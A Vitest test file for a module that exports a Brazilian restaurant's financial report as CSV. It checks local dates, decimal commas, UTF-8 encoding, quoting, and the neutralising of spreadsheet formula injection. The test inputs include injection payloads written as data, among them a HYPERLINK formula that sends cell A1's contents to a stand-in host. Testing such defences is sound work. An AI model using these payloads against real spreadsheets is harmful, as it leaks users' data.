// The financial report's spreadsheet file, byte for byte, in São Paulo time.
import { describe, expect, it } from 'vitest';
import { orderRecord } from '../../test/fixtures/orders';
import {
  csvField,
  csvText,
  financialCsvBytes,
  financialCsvColumns,
  financialCsvName,
  financialCsvText,
  type CsvColumn,
} from './financial_csv';

/**
 * Written out here instead of taken from the module, so a renamed or reordered column makes these
 * tests fail.
 */
const header = 'pedido;data;hora;valor_total;forma_pagamento\r\n';

describe('financial spreadsheet', () => {
  it.each([
    [
      'a decimal comma, the local day and time',
      orderRecord({
        pk: 995,
        date_time: '2024-03-06T11:05:00.123456-03:00',
        valor_total: '51.90',
        forma_pagamento: 1,
      }),
      '995;06/03/2024;11:05;51,90;Dinheiro',
    ],
    [
      'an order at 23:30 local sent in UTC stays on its local day',
      orderRecord({ pk: 7, date_time: '2024-04-01T02:30:00Z', valor_total: 30, forma_pagamento: 13 }),
      '7;31/03/2024;23:30;30,00;PIX',
    ],
    [
      'an accented method and a thousand',
      orderRecord({
        pk: 8,
        date_time: '2024-03-02T19:00:00-03:00',
        valor_total: '1234.5',
        forma_pagamento: 15,
      }),
      '8;02/03/2024;19:00;1234,50;Vale Alimentação',
    ],
    [
      'unreadable time and total leave their fields empty',
      orderRecord({ pk: 9, date_time: 'ontem', valor_total: 'dez', forma_pagamento: 2 }),
      '9;;;;Cartão',
    ],
    [
      'a number holding a semicolon or a quote is quoted',
      orderRecord({
        pk: 'A;1"',
        date_time: '2024-03-02T19:00:00-03:00',
        valor_total: '1.00',
        forma_pagamento: 2,
      }),
      '"A;1""";02/03/2024;19:00;1,00;Cartão',
    ],
    [
      'a number a spreadsheet would run as a formula is written as text',
      orderRecord({
        pk: '=1+1',
        date_time: '2024-03-02T19:00:00-03:00',
        valor_total: '1.00',
        forma_pagamento: 2,
      }),
      "'=1+1;02/03/2024;19:00;1,00;Cartão",
    ],
  ])('%s', (_, order, line) => {
    expect(financialCsvText([order])).toBe(`${header}${line}\r\n`);
  });

  it.each([
    ['Bar; Lanches', '"Bar; Lanches"'],
    ['Zé "do Pastel"', '"Zé ""do Pastel"""'],
    ['duas\nlinhas', '"duas\nlinhas"'],
    ['Maria Souza', 'Maria Souza'],
    ['=HYPERLINK("http://x.example/?"&A1;"ver")', `"'=HYPERLINK(""http://x.example/?""&A1;""ver"")"`],
    ['+55 53 99101-2233', "'+55 53 99101-2233"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    ['a=1', 'a=1'],
  ])('writes the field %j as %j', (text, written) => {
    expect(csvField(text)).toBe(written);
  });

  it('starts with the UTF-8 byte-order mark and writes accents in UTF-8', () => {
    const bytes = financialCsvBytes([
      orderRecord({
        pk: 1,
        date_time: '2024-03-02T19:00:00-03:00',
        valor_total: '2.00',
        forma_pagamento: 14,
      }),
    ]);
    // U+FEFF takes three bytes in UTF-8, so the mark is checked on the raw bytes before any
    // decoding.
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // `ignoreBOM: true` keeps the mark in the decoded text; by default the decoder drops it and
    // the comparison below would fail.
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes);
    expect(text).toBe(`\uFEFF${header}1;02/03/2024;19:00;2,00;Vale Refeição\r\n`);
    // "çã" of "Refeição" as UTF-8.
    expect(Buffer.from(bytes).includes(Buffer.from([0xc3, 0xa7, 0xc3, 0xa3]))).toBe(true);
  });

  it('heads each column of the table and writes every cell of a line in its column, escaped alike', () => {
    const columns: CsvColumn[] = [
      ...financialCsvColumns.slice(0, 1),
      { header: 'cliente; nome', value: (order) => String(order.nome_cliente) },
      ...financialCsvColumns.slice(-1),
    ];
    const order = orderRecord({ pk: 3, nome_cliente: '=cmd', forma_pagamento: 13 });
    expect(csvText(columns, [order, order])).toBe(
      `pedido;"cliente; nome";forma_pagamento\r\n${"3;'=cmd;PIX\r\n".repeat(2)}`,
    );
  });

  it('is named after the month shown', () => {
    // Month index 2 is March. The last minute of the 31st would already be April in UTC, so the
    // name must come from the local month.
    expect(financialCsvName(new Date(2024, 2, 31, 23, 59))).toBe('financeiro-2024-03.csv');
  });
});
